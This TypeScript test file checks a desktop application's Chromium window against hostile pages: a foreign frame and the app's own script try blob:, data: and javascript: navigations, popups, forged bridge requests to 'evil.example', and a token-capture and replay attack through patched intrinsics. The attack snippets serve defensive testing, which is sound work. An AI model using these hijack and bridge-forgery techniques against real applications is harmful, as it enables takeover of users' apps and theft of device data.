/**
 * The window, its navigation rules and the bridge, tried by hostile pages: a frame from another
 * loopback port inside the application's page, and script in the application's own page. The
 * hostile code is served by the pages themselves and run by a real click, never by the test's
 * own evaluation, which Chromium trusts more than any page.
 */
import type { Frame, Page } from 'playwright-core';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { onLogLine, setConsoleLogging } from '../../lib/logger';
import type { ChromiumWindow } from '../../shell/platform/chromium/window';
import type { PlatformWindow } from '../../shell/platform/port';
import { BRIDGE } from '../../shell/window/bridge';
import { isAllowedNavigation } from '../../shell/window/main-window';
import { nextEvent, startTestRuntime, type TestRuntime, waitFor } from '../support/chromium-runtime';
import { type LocalHttpServer, startHttpServer } from '../support/http';

/**
 * A plain wait, for checks that something does not happen: there is no event or state to poll for,
 * so the page just gets time to do it.
 */
const settle = (ms = 400) => new Promise((r) => setTimeout(r, ms));

/** A document that reports to the foreign server whether it got the bridge. */
const BLOB = (who: string) =>
  `URL.createObjectURL(new Blob(['<script>fetch(FOREIGN + "/report-${who}?bridge=" + typeof wandrel)<\\/script>'], { type: 'text/html' }))`;

/** Script of the application's own page, run by a click on its "run" button. */
const APP_ATTACKS: Record<string, string> = {
  'blob: of its own origin': `location.href = ${BLOB('app')}`,
  'blob: by assign': `location.assign(${BLOB('app')})`,
  'blob: into the top frame from its own frame': `document.getElementById('own').contentWindow.eval('top.location = ' + JSON.stringify(${BLOB('app')}))`,
  'about:blank': `location.href = 'about:blank'`,
  'data:': `location.href = 'data:text/html,<p>replaced</p>'`,
  'a custom scheme': `location.href = 'x-other://thing'`,
  'a window opened by a form submitted by script': `HTMLFormElement.prototype.submit.call(document.getElementById('popup-form'))`,
};

/** Script of the foreign frame, run by a click on its "go" button. */
const FRAME_ATTACKS: Record<string, string> = {
  'top to blob: of its own origin': `top.location = ${BLOB('foreign')}`,
  'top to about:blank': `top.location = 'about:blank'`,
  'top to its own site': `top.location = FOREIGN + '/report-foreign?bridge=navigated'`,
  'window.open': `window.open(FOREIGN + '/popup?via=open')`,
  'a link with a target': `document.getElementById('blank').click()`,
  'a form submitted by script': `const f = document.createElement('form'); f.action = FOREIGN + '/popup?via=form'; f.method = 'post'; f.target = '_blank'; document.body.append(f); HTMLFormElement.prototype.submit.call(f)`,
  "the browser's own window.open, taken from a fresh frame": `const i = document.createElement('iframe'); document.body.append(i); i.contentWindow.open.call(window, FOREIGN + '/popup?via=native')`,
  'forged bridge messages': `
    window.result = { answers: [], bridge: [typeof wandrel, typeof wandrelUpdater] };
    addEventListener('wandrel-bridge-answer', (e) => result.answers.push(String(e.detail)));
    for (const msg of [
      { id: 1, op: 'req', channel: 'device:id' },
      { id: 2, op: 'req', channel: 'wandrel:update:secret' },
      { id: 3, op: 'poll' },
      { op: 'open', url: 'https://evil.example/forged' },
    ]) dispatchEvent(new CustomEvent('wandrel-bridge-request', { detail: JSON.stringify(msg) }));`,
};

describe('hostile pages in a window', () => {
  let rt: TestRuntime;
  // Two servers on two ports make two origins, which is what makes the second one's frame foreign
  // to the application's page.
  let app: LocalHttpServer;
  let foreign: LocalHttpServer;
  let win: PlatformWindow;
  let page: Page;
  /** Every address offered to the window-open handler, and every handled request. */
  const opened: string[] = [];
  // Emptied by load, so a test sees only what happened after its page was ready.
  const invoked: string[] = [];

  const foreignRequests = () => foreign.requests.map((r) => r.url);
  // Looked up at each use, because every load replaces the page's frames and a kept Frame would
  // belong to an earlier document. It throws when the frame is missing, so a test cannot go on
  // without it.
  const foreignFrame = (): Frame => {
    const frame = page.frames().find((f) => f.url().startsWith(foreign.url));
    if (!frame) throw new Error('the foreign frame is not there');
    return frame;
  };
  // Wraps the code in attack(), which the page's button calls; empty code gives a function that
  // does nothing. The code goes in as it stands, so a closing script tag inside it would end the
  // block early, which is why BLOB writes that tag with a backslash.
  const script = (code: string) =>
    `<script>const FOREIGN = ${JSON.stringify(foreign.url)}; function attack() { ${code} }</script>`;

  /** Loads the application's page with the given attacks in place, ready to be clicked. */
  const load = async (appAttack = '', frameAttack = '') => {
    // Only the names of the attacks travel in the address; the servers look up the code in the
    // tables above.
    const query = new URLSearchParams({ app: appAttack, frame: frameAttack }).toString();
    await win.loadURL(`${app.url}/app?${query}`);
    // The foreign frame must be there before the lists are emptied, or its own page request could
    // land in foreign.requests later and look like the work of an attack.
    await waitFor(() => page.frames().some((f) => f.url().startsWith(foreign.url)));
    // Emptied in place, since the handlers and the server go on writing to these same arrays.
    opened.length = 0;
    invoked.length = 0;
    foreign.requests.length = 0;
    return `${app.url}/app?${query}`;
  };

  beforeAll(async () => {
    setConsoleLogging(false);
    // The popup page pulls in a script, and that script makes a further request, so
    // foreign.requests shows how far a popup got: page, script, or script run. Other paths, the
    // /report ones included, get the frame's page; for a report only the request itself matters.
    foreign = await startHttpServer((req, res) => {
      // req.url holds only the path and query, so the server's own address is needed as a base to
      // parse it.
      const url = new URL(req.url ?? '/', foreign.url);
      res.writeHead(200, { 'content-type': url.pathname.endsWith('.js') ? 'text/javascript' : 'text/html' });
      if (url.pathname === '/popup') res.end('<script src="/popup-script.js"></script><p>foreign popup</p>');
      else if (url.pathname.endsWith('.js')) res.end('fetch("/popup-script-ran")');
      else
        res.end(
          `<p>foreign frame</p><a id="blank" href="/popup?via=link" target="_blank">popup</a>
          <button id="go" onclick="attack()">go</button>${script(FRAME_ATTACKS[url.searchParams.get('attack') ?? ''] ?? '')}`,
        );
    });
    app = await startHttpServer((req, res) => {
      const url = new URL(req.url ?? '/', app.url);
      res.writeHead(200, { 'content-type': 'text/html' });
      if (url.pathname === '/app/sub') {
        res.end('<p>a frame of the application</p>');
        return;
      }
      // The names contain spaces, colons and quotes, so they are encoded again before going into
      // the frame's address.
      const frameAttack = encodeURIComponent(url.searchParams.get('frame') ?? '');
      res.end(`<!doctype html><title>app</title>
        <iframe id="foreign" src="${foreign.url}/frame?attack=${frameAttack}"></iframe>
        <iframe id="own" src="/app/sub"></iframe>
        <form id="popup-form" action="${foreign.url}/popup" target="_blank"><input name="q" value="1"></form>
        <a id="js" href="javascript:document.title='pwned'">javascript link</a>
        <button id="run" onclick="attack()">run</button>
        <script>window.marker = 'original document';</script>${script(APP_ATTACKS[url.searchParams.get('app') ?? ''] ?? '')}`);
    });
    rt = await startTestRuntime();
    const { ipc } = rt.runtime.platform;
    // The handlers note the channel before they answer, so a request that got through is seen even
    // if its answer never reaches the page.
    ipc.handle('app:version', () => {
      invoked.push('app:version');
      return '1.2.3';
    });
    ipc.handle('device:id', () => {
      invoked.push('device:id');
      return 'device-1234';
    });
    // A handler the shell has, on a channel that is not part of the page's bridge.
    ipc.handle('wandrel:update:secret', () => {
      invoked.push('wandrel:update:secret');
      return 'nope';
    });
    // One window serves the whole suite; the tests load fresh documents into it and do not create
    // others.
    win = rt.runtime.platform.windows.create({ width: 900, height: 700, bridge: BRIDGE });
    // The main window's own rules: its own address only, everything else cancelled.
    win.on('will-navigate', (event) => {
      if (!isAllowedNavigation(app.url, event.url)) event.preventDefault();
    });
    // Records the address and then denies, so an entry in opened means that the handler was asked,
    // not that a window was opened.
    win.setWindowOpenHandler(({ url }) => {
      opened.push(url);
      return { action: 'deny' };
    });
    // pageHandle belongs to the Chromium window and not to the general window type, hence the
    // cast. The tests need the page for real clicks and for reaching into frames.
    const handle = await (win as ChromiumWindow).pageHandle();
    if (!handle) throw new Error('window has no page');
    page = handle;
  });

  afterAll(async () => {
    // The browser goes first, so that no page is still using the servers when they close. The
    // optional calls cover a setup that failed halfway.
    await rt?.stop();
    await app?.close();
    await foreign?.close();
  });

  // Gives each test a new page with no attack in it. Tests that need one call load again with its
  // name, which empties the lists once more.
  beforeEach(() => load());

  /** The document the window loaded is still there, untouched, with a working bridge. */
  const stillTheApplication = async (address: string) => {
    expect(win.getURL()).toBe(address);
    // The address alone is not enough, since another document could be showing under it; the
    // marker is set only by the application's own page.
    expect(await win.executeJavaScript('window.marker')).toBe('original document');
    // This call reaches the app:version handler and adds to invoked, so checks on that list have
    // to come before stillTheApplication.
    expect(await win.executeJavaScript('wandrel.getAppVersion()')).toBe('1.2.3');
  };

  describe('the main frame stays the application', () => {
    it.each([
      'blob: of its own origin',
      'blob: by assign',
      'blob: into the top frame from its own frame',
      'about:blank',
      'data:',
      'a custom scheme',
    ])('script of the application cannot replace the document with %s', async (attack) => {
      const address = await load(attack);
      // A click through the browser's input counts as a user's action, which browsers require for
      // some navigations and popups.
      await page.click('#run');
      await settle();
      await stillTheApplication(address);
      // The blob: documents report to the foreign server as soon as their script runs, so an empty
      // list shows that none ran, not even briefly.
      expect(foreignRequests()).toEqual([]);
    });

    it('a javascript: link does not run', async () => {
      await page.click('#js');
      await settle(200);
      // The link would set the title to another text if it ran; the page itself sets it to "app".
      expect(await page.title()).toBe('app');
      // The query is the one beforeEach produced by calling load with two empty names.
      await stillTheApplication(`${app.url}/app?app=&frame=`);
    });

    it.each(['top to blob: of its own origin', 'top to about:blank', 'top to its own site'])(
      'a foreign frame, with the click it needs, cannot send the main frame %s',
      async (attack) => {
        const address = await load('', attack);
        const offered: string[] = [];
        // A second listener beside the window's own, which only records. win.on returns the
        // function that removes it, called once the attack has had its time.
        const off = win.on('will-navigate', (e) => offered.push(e.url));
        await page.frameLocator('#foreign').locator('#go').click();
        await settle();
        off();
        await stillTheApplication(address);
        expect(foreignRequests().filter((u) => u.startsWith('/report'))).toEqual([]);
        // Not even offered: the main window would hand a web address to the system's browser.
        expect(offered).toEqual([]);
      },
    );
  });

  describe('the bridge answers the application only', () => {
    it.each([
      ['the foreign frame', foreignFrame],
      ['the application', () => page.mainFrame()],
    ])(
      'a blob: document of %s sent into the main frame from outside is stopped before it commits: none of it runs',
      async (_whose, maker) => {
        const address = await load();
        const lines: string[] = [];
        const offLog = onLogLine((_level, message) => lines.push(message));
        const committed: string[] = [];
        // No page can start such a navigation any more; the test does it from outside, as the
        // browser would, so that no page script sees it.
        const outside = await page.context().newCDPSession(page);
        await outside.send('Page.enable');
        outside.on('Page.frameNavigated', ({ frame }) => {
          if (!frame.parentId) committed.push(frame.url);
        });
        const blob = await maker().evaluate(`URL.createObjectURL(new Blob([\`<script>
          const report = (what) => fetch(${JSON.stringify(foreign.url)} + '/report-blob?' + what);
          report('bridge=' + typeof wandrel);
          if (typeof wandrel === 'object') wandrel.getDeviceId().then((id) => report('device=' + id));
        </script>\`], { type: 'text/html' }))`);
        const answer = await outside.send('Page.navigate', { url: String(blob) });
        // stopped, or (as before) committed and run
        await waitFor(
          () => lines.some((l) => l.includes('was stopped before it loaded')) || committed.length > 0,
        );
        await settle();
        await outside.detach();
        offLog();
        expect(foreignRequests().filter((u) => u.startsWith('/report'))).toEqual([]);
        expect(committed).toEqual([]);
        expect(answer.errorText).toBe('net::ERR_ABORTED');
        expect(lines.filter((l) => l.includes('replaced the page'))).toEqual([]);
        expect(invoked).toEqual([]);
        await stillTheApplication(address);
      },
    );

    it('a foreign frame gets no bridge objects and its forged requests go unanswered', async () => {
      await load('', 'forged bridge messages');
      await page.frameLocator('#foreign').locator('#go').click();
      await settle();
      // Four messages are forged but three answers come back: ids 1 to 3 are refused, and the
      // "open" message, which has no id, gets no answer. The check on opened below shows that it
      // had no effect either.
      expect(await foreignFrame().evaluate('window.result')).toEqual({
        bridge: ['undefined', 'undefined'],
        answers: [
          expect.stringContaining('not allowed'),
          expect.stringContaining('not allowed'),
          expect.stringContaining('not allowed'),
        ],
      });
      expect(invoked).toEqual([]);
      expect(opened).toEqual([]);
    });

    it('the page holds no transport, and what it can catch in flight carries no secret', async () => {
      // The attack that worked on the old transport: catch the message token through a replaced
      // intrinsic, find the hidden binding through the automation library's global, replay it.
      const outcome = await page.evaluate(`(async () => {
        const caught = [];
        const assign = Object.assign;
        Object.assign = function (...args) { caught.push(JSON.stringify(args)); return assign.apply(this, args); };
        const dispatch = EventTarget.prototype.dispatchEvent;
        EventTarget.prototype.dispatchEvent = function (ev) { caught.push(String(ev.detail)); return dispatch.call(this, ev); };
        const version = await wandrel.getAppVersion();
        const controller = globalThis.__playwright__binding__controller__;
        const bindings = controller ? [...controller._bindings.keys()] : [];
        const tokens = caught.flatMap((c) => [...c.matchAll(/"t":"([^"]+)"/g)].map((m) => m[1]));
        for (const name of bindings) {
          for (const t of tokens.length ? tokens : [undefined]) {
            await controller.callBinding(name, { t, op: 'open', url: 'https://evil.example/replayed' }).catch(() => {});
            await controller.callBinding(name, { t, op: 'req', channel: 'wandrel:update:secret' }).catch(() => {});
          }
        }
        return {
          version,
          transports: Object.getOwnPropertyNames(window).filter((n) => /^__wandrel/i.test(n)),
          keys: caught.filter((c) => c.startsWith('{')).map((c) => Object.keys(JSON.parse(c)).sort().join(',')),
        };
      })()`);
      // The version shows that a real request went through while Object.assign and dispatchEvent
      // were replaced, so the page had its chance to catch it. getOwnPropertyNames also lists
      // properties that are not enumerable, so a global merely hidden from loops would be found.
      expect(outcome).toMatchObject({ version: '1.2.3', transports: [] });
      // A request is its id, operation and channel, nothing more.
      for (const keys of (outcome as { keys: string[] }).keys) expect(keys).toBe('channel,id,op');
      await settle();
      expect(opened).toEqual([]);
      // The single entry is the page's own getAppVersion call. A replayed request that got through
      // would add a second one, such as "wandrel:update:secret".
      expect(invoked).toEqual(['app:version']);
    });

    it('forged messages from the application page itself are checked before anything happens', async () => {
      const offered: string[] = [];
      const off = win.on('will-navigate', (e) => offered.push(e.url));
      // Sends five messages: a channel outside the bridge, an operation of "nav", a valid request
      // with one key too many, a string of 100,000 characters and JSON cut off in the middle.
      // Missing answers cannot be awaited, so the list is returned after 300 ms.
      const answers = await page.evaluate(`new Promise((resolve) => {
        const seen = [];
        addEventListener('wandrel-bridge-answer', (e) => seen.push(JSON.parse(e.detail)));
        const send = (msg) => dispatchEvent(new CustomEvent('wandrel-bridge-request', { detail: typeof msg === 'string' ? msg : JSON.stringify(msg) }));
        send({ id: 11, op: 'req', channel: 'wandrel:update:secret' });
        send({ id: 12, op: 'nav', url: 'https://evil.example/nav' });
        send({ id: 13, op: 'req', channel: 'app:version', extra: true });
        send('x'.repeat(100000));
        send('{"id": 14, "op": "req", "channel": ');
        setTimeout(() => resolve(seen), 300);
      })`);
      off();
      // Only the first three are answered, each under its own id. The oversized string and the
      // broken JSON bring no answer, and id 14 does not appear.
      expect(answers).toEqual([
        { id: 11, ok: false, error: "'wandrel:update:secret' is not a channel of this page" },
        { id: 12, ok: false, error: 'malformed request' },
        { id: 13, ok: false, error: 'malformed request' },
      ]);
      // The request with id 13 names a real channel, so an empty list shows that the extra key
      // stopped it before the handler ran.
      expect(invoked).toEqual([]);
      // The "nav" message carried a web address, which must not turn up as a navigation of the
      // window.
      expect(offered).toEqual([]);
    });
  });

  describe('new windows', () => {
    it.each([
      'window.open',
      'a link with a target',
      'a form submitted by script',
      "the browser's own window.open, taken from a fresh frame",
    ])('a foreign frame opens nothing and asks for nothing: %s', async (attack) => {
      await load('', attack);
      // Compared with the count afterwards. A window that opened and closed in between would leave
      // the count unchanged, so the requests for /popup are checked too.
      const pagesBefore = rt.runtime.browserContext()?.pages().length;
      await page.frameLocator('#foreign').locator('#go').click();
      await settle(600);
      expect(foreignRequests().filter((u) => u.startsWith('/popup'))).toEqual([]);
      expect(opened).toEqual([]);
      expect(rt.runtime.browserContext()?.pages().length).toBe(pagesBefore);
    });

    it('a frame of the application asks for nothing either: only the top document may', async () => {
      // The frame shares the page's origin, so the page may call its eval, and window.open then
      // runs as the frame's own call and not the top document's.
      await page.evaluate(
        `document.getElementById('own').contentWindow.eval('window.open("https://jobs.example/frame")')`,
      );
      await win.executeJavaScript('window.open("https://jobs.example/top")');
      // The top document asks second, so its arrival shows that the handler works, and the short
      // wait after it leaves time for a late request from the frame.
      await waitFor(() => opened.length > 0);
      await settle(200);
      expect(opened).toEqual(['https://jobs.example/top']);
    });

    it('a window the top document opens by script loads nothing before it is closed; its address is offered', async () => {
      // Both attacks are in place at once: the first name is for the application's page, the
      // second for the foreign frame.
      const address = await load(
        'a window opened by a form submitted by script',
        'a form submitted by script',
      );
      const pagesBefore = rt.runtime.browserContext()?.pages().length;
      // The foreign frame's refused window first: its address must not be taken for the next one.
      await page.frameLocator('#foreign').locator('#go').click();
      await page.click('#run');
      await waitFor(() => opened.length === 1);
      // The form names no method, so it is sent as GET and its field becomes the query: "/popup"
      // with q set to 1 gives "/popup?q=1". The foreign frame's form would have shown up as
      // "/popup?via=form".
      expect(opened).toEqual([`${foreign.url}/popup?q=1`]);
      await settle(600);
      // The popup's server never saw either: not its page, not its script.
      expect(foreignRequests()).toEqual([]);
      // The handler denies the window, so the number of pages must be back where it started.
      expect(rt.runtime.browserContext()?.pages().length).toBe(pagesBefore);
      await stillTheApplication(address);
    });
  });

  it('the window keeps working afterwards', async () => {
    // The listener is in place before the reload is asked for, so an early event cannot be missed
    // and leave the test waiting.
    const loaded = nextEvent(win, 'did-finish-load');
    await win.executeJavaScript('location.reload()');
    await loaded;
    // The reload creates a new document, so the marker is set afresh and the bridge has to be
    // working in that document too.
    await stillTheApplication(`${app.url}/app?app=&frame=`);
  });
});
